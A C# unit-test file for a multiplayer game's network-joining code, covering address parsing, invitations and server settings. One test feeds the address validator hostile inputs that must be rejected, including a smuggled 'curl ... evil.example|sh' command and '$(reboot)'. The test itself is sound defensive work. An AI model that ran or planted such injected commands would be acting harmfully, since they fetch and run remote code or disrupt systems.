using System.Net;
using UTF;

namespace Zeza.Tests;

public class MeetingPlaceTests
{
    [Theory]
    [InlineData("192.168.1.20", "http://192.168.1.20:5080/")]
    [InlineData("marys-pc", "http://marys-pc:5080/")]
    [InlineData("marys-pc:7000", "http://marys-pc:7000/")]
    [InlineData("https://zeza.example/house", "https://zeza.example/house")]
    public void A_friends_computer_is_named_as_people_name_it(string written, string address) => Assert.Equal(address, MeetingPlace.AddressOf(written));

    [Theory]
    [InlineData("http://192.168.1.20:5080/", true)]
    [InlineData("https://[fd00::20]:5080/", true)]
    [InlineData("http://marys-pc/", true)]
    [InlineData("http://192.168.1.20:5080/;curl${IFS}evil.example|sh;#", false)]
    [InlineData("http://$(reboot)/", false)]
    [InlineData("http://a;b/", false)]
    [InlineData("http://user:word@marys-pc/", false)]
    [InlineData("file:///etc/", false)]
    public void What_a_friend_sends_can_only_name_a_computer(string server, bool isGood) => Assert.Equal(isGood, MeetingPlace.IsComputer(server));

    [Fact]
    public void A_host_tells_the_whole_line_to_write_and_the_best_address_first()
    {
        string line = OperatingSystem.IsWindows() ? "Zeza --join" : OperatingSystem.IsMacOS() ? "Zeza.app/Contents/MacOS/Zeza --join" : "./Zeza --join";
        Assert.Equal($"Friends in your network write\n\n    {line} 10.77.0.11\n", MeetingPlace.Invite("10.77.0.11"));
        string both = MeetingPlace.Invite("10.77.0.11", "172.17.0.1");
        Assert.InRange(both.IndexOf($"{line} 10.77.0.11"), 0, both.IndexOf($"{line} 172.17.0.1"));
    }

    [Fact]
    public void Of_a_computers_addresses_those_come_first_whose_network_leads_on()
    {
        (string Own, string[] Gateways)[] networks =
            [("172.17.0.1", []), ("10.8.0.2", ["0.0.0.0"]), ("fe80::1", ["192.168.1.1"]), ("192.168.1.20", ["0.0.0.0", "192.168.1.1"])];
        var names = MeetingPlace.BestFirst(networks.Select(network => (IPAddress.Parse(network.Own), network.Gateways.Select(IPAddress.Parse))));
        Assert.Equal(["192.168.1.20", "172.17.0.1", "10.8.0.2"], names);
    }

    [Theory]
    [InlineData("", true)] // the game's own hasn't begun yet
    [InlineData("http://127.0.0.1:41234/", true)]
    [InlineData("http://127.0.0.1:5080/", false)] // lets friends in
    [InlineData("http://192.0.2.1:5080/", false)]
    public void What_the_games_own_server_keeps_stays_here_unless_friends_may_come_in(string server, bool here)
    {
        using var run = new GameRun();
        Settings.Current.Server = server;
        Assert.Equal(here, MeetingPlace.IsOnlyHere);
    }

    [Fact]
    public async Task Who_joins_a_friend_meets_him_there_at_later_starts_too_and_still_downloads_at_home()
    {
        LoggedErrors.AllowOutage();
        const string friend = "http://192.0.2.1:5080/";
        using var run = new GameRun();
        File.WriteAllText(Path.Combine(run.DataFolder, "settings.json"), """{ "tokenKey": "1234567812345678" }""");
        MeetingPlace.Remember(run.DataFolder, friend);
        run.KillAndRestart();
        OwnServer.Announce();
        Assert.DoesNotContain(friend, UtilityData.First("") + UtilityData.moreGamesUrl);
        using CancellationTokenSource ends = new();
        var server = OwnServer.Start(run.Stage, Path.Combine(run.DataFolder, "server"), ends.Token);
        run.PlayUntil(() => OwnServer.IsReady);
        Assert.Equal((friend, "1234567812345678"), (Settings.Current.Server, Settings.Current.TokenKey));
        Assert.StartsWith("http://127.0.0.1:", UtilityData.First(""));
        ends.Cancel();
        await server;

        MeetingPlace.Remember(run.DataFolder, "");
        run.KillAndRestart();
        Assert.Equal("", Settings.Current.Server);
    }
}
